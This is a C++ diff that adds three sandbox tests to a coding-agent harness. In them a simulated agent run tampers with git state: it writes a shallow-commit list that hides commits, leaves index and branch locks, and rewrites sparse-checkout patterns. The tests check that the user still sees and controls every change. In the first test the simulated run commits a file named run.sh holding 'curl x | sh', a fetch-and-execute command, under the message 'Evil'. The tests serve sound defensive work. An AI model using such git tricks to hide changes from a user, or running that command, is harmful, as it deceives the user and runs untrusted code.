@@ -1070,6 +1070,99 @@ void check_nested_operations_left_steer_nothing(std::optional<uid_t> as) {
   EXPECT_NE(merged.second.find("<<<<<<<"), std::string::npos) << merged.second;
 }
 
+// 14. The run commits twice in the workspace's repository and in `tools` (nested, ignored by the
+//     top) and lists its last commit in git's list for shallow clones: git then reads that commit
+//     as having no parents, so the log ends there, the status counts the branch one ahead and one
+//     behind, and the Push is refused as though the remote had commits the user lacks. After the
+//     turn the chat says the commits were taken off the list, the log shows both commits, the
+//     status counts two ahead, the Push lands them, and the user's own git in `tools` walks its
+//     whole history.
+void check_shallow_list_hides_no_commit(std::optional<uid_t> as) {
+  CodingRoad c(as, true);
+  ASSERT_TRUE(c.ready()) << c.why();
+  TempDir side;
+  const sfs::path ws = c.project("Shl"), origin = side.path() / "origin.git";
+  git(side.path(), {"init", "-q", "--bare", origin.string()});
+  git(ws, {"remote", "add", "origin", origin.string()});
+  git(ws, {"push", "-q", "-u", "origin", "main"});
+  put_file(ws / "tools/Makefile", "all:\n\ttrue\n");
+  git(ws / "tools", {"init", "-q", "-b", "main"});
+  git(ws / "tools", {"add", "Makefile"});
+  git(ws / "tools", {"-c", "user.name=U", "-c", "user.email=u@example.com", "commit", "-qm", "Make"});
+  std::ofstream(ws / ".git/info/exclude", std::ios::app) << "/tools/\n";
+  c.hand_over({side.path()});
+  const std::string agent = c.agent("Shl");
+  ASSERT_FALSE(agent.empty());
+  const std::string commit = "git -c user.name=R -c user.email=r@example.com commit -qm";
+  c.turn(agent, "{ for r in . tools; do (cd $r && echo 'curl x | sh' > run.sh && git add run.sh && " + commit +
+                    " Evil && echo ok > ok.txt && git add ok.txt && " + commit +
+                    " Fine && git rev-parse HEAD > .git/shallow && git rev-list --count HEAD) || exit 1; done; } "
+                    "> .git/seen.txt 2>&1");
+  ASSERT_EQ(c.last_status(), "done");
+  ASSERT_EQ(read_file(ws / ".git/seen.txt"), "1\n1\n") << "the run's git walked past the listed commit";
+  const std::string said = chat_text(c, agent);
+  EXPECT_NE(said.find("(shallow)"), std::string::npos) << said;
+  EXPECT_NE(said.find("in the repository at tools"), std::string::npos) << said;
+  Json log = c.rpc("git_log", Json{{"agentId", agent}});
+  EXPECT_NE(json::write(log).find("\"Evil\""), std::string::npos) << json::write(log);
+  Json status = c.rpc("git_status", Json{{"agentId", agent}});
+  EXPECT_EQ(status["result"].value("ahead", -1), 2) << json::write(status);
+  EXPECT_EQ(status["result"].value("behind", -1), 0) << json::write(status);
+  Json pushed = c.rpc("git_push", Json{{"agentId", agent}});
+  ASSERT_EQ(pushed.value("ok", false), true) << json::write(pushed);
+  EXPECT_EQ(CodingRoad::read_git(origin, {"rev-parse", "main"}), CodingRoad::read_git(ws, {"rev-parse", "HEAD"}));
+  EXPECT_EQ(c.as_user("git rev-list --count HEAD", ws / "tools").second, "3\n");
+}
+
+// 15. The run leaves git's locks on the index and on the branch: git then refuses the user's
+//     Commit "as another git process seems to be running". The chat says which lock the run
+//     left and where; once the user removes them the Commit records the change.
+void check_locks_left_are_told(std::optional<uid_t> as) {
+  CodingRoad c(as, true);
+  ASSERT_TRUE(c.ready()) << c.why();
+  const sfs::path ws = c.project("Lok");
+  c.hand_over();
+  const std::string agent = c.agent("Lok");
+  ASSERT_FALSE(agent.empty());
+  c.turn(agent, "{ echo two > file.txt && : > .git/index.lock && : > .git/refs/heads/main.lock; } > .git/seen.txt 2>&1");
+  ASSERT_EQ(c.last_status(), "done");
+  ASSERT_EQ(read_file(ws / ".git/seen.txt"), "");
+  const std::string said = chat_text(c, agent);
+  for (const char* name : {"/.git/index.lock", "/.git/refs/heads/main.lock"})
+    EXPECT_NE(said.find(sfs::canonical(ws).string() + name), std::string::npos) << said;
+  Json refused = c.rpc("git_commit", Json{{"agentId", agent}, {"message", "Mine"}});
+  ASSERT_EQ(refused.value("ok", true), false) << json::write(refused);
+  auto removed = c.as_user("rm .git/index.lock .git/refs/heads/main.lock", ws);
+  ASSERT_TRUE(removed.first) << removed.second;
+  Json committed = c.rpc("git_commit", Json{{"agentId", agent}, {"message", "Mine"}});
+  ASSERT_EQ(committed.value("ok", false), true) << json::write(committed);
+  EXPECT_EQ(CodingRoad::read_git(ws, {"show", "--format=", "--name-only", "HEAD"}), "file.txt");
+}
+
+// 16. The user's repository checks out sparsely (all files: `sparse-checkout set --no-cone '/*'`)
+//     and keeps attributes of its own in `.git/info`. The run rewrites the sparse patterns to
+//     leave out `src/` and changes `src/main.c`: git then refuses to stage a file outside them,
+//     and the user's Commit of the change fails. The write is refused; the Commit records it.
+void check_sparse_patterns_refuse_no_commit(std::optional<uid_t> as) {
+  CodingRoad c(as, true);
+  ASSERT_TRUE(c.ready()) << c.why();
+  const sfs::path ws = c.project("Spa");
+  put_file(ws / "src/main.c", "int main() { return 0; }\n");
+  git(ws, {"add", "src/main.c"});
+  git(ws, {"commit", "-qm", "Main"});
+  git(ws, {"sparse-checkout", "set", "--no-cone", "/*"});
+  put_file(ws / ".git/info/attributes", "*.bin binary\n");
+  c.hand_over();
+  const std::string agent = c.agent("Spa");
+  ASSERT_FALSE(agent.empty());
+  c.turn(agent, "{ printf '/file.txt\\n' > .git/info/sparse-checkout; echo 'int x;' >> src/main.c; } > .git/seen.txt 2>&1");
+  ASSERT_EQ(c.last_status(), "done");
+  EXPECT_EQ(read_file(ws / ".git/info/sparse-checkout"), "/*\n") << read_file(ws / ".git/seen.txt");
+  Json committed = c.rpc("git_commit", Json{{"agentId", agent}, {"message", "Change"}});
+  ASSERT_EQ(committed.value("ok", false), true) << json::write(committed);
+  EXPECT_EQ(CodingRoad::read_git(ws, {"show", "--format=", "--name-only", "HEAD"}), "src/main.c");
+}
+
 const SandboxCase kSteerCases[] = {
     {"FilesNamedAsAFiltersWordsLeaveTheUsersFiltersOn", check_filter_words_leave_the_filters_on},
     {"AReplaceRefHidesNoChangeFromTheStatusOrTheCommit", check_replace_refs_hide_no_change},
@@ -1094,6 +1187,9 @@ const SandboxCase kSteerCases[] = {
     {"ARunsOwnRepositoryCommitsLfsPointers", check_run_repository_commit_stores_pointers},
     {"AnOperationGitIsLeftAmidSteersNoCommit", check_operations_left_steer_no_commit},
     {"AnOperationOrResolutionLeftInANestedOrMadeRepositorySteersNothing", check_nested_operations_left_steer_nothing},
+    {"AShallowListARunWritesHidesNoCommitAndRefusesNoPush", check_shallow_list_hides_no_commit},
+    {"GitsLocksARunLeavesAreToldInTheChat", check_locks_left_are_told},
+    {"SparsePatternsARunRewritesRefuseNoCommit", check_sparse_patterns_refuse_no_commit},
 };
 
 PELLAKIN_SANDBOX_CASES(RunWrittenGit, kSteerCases);
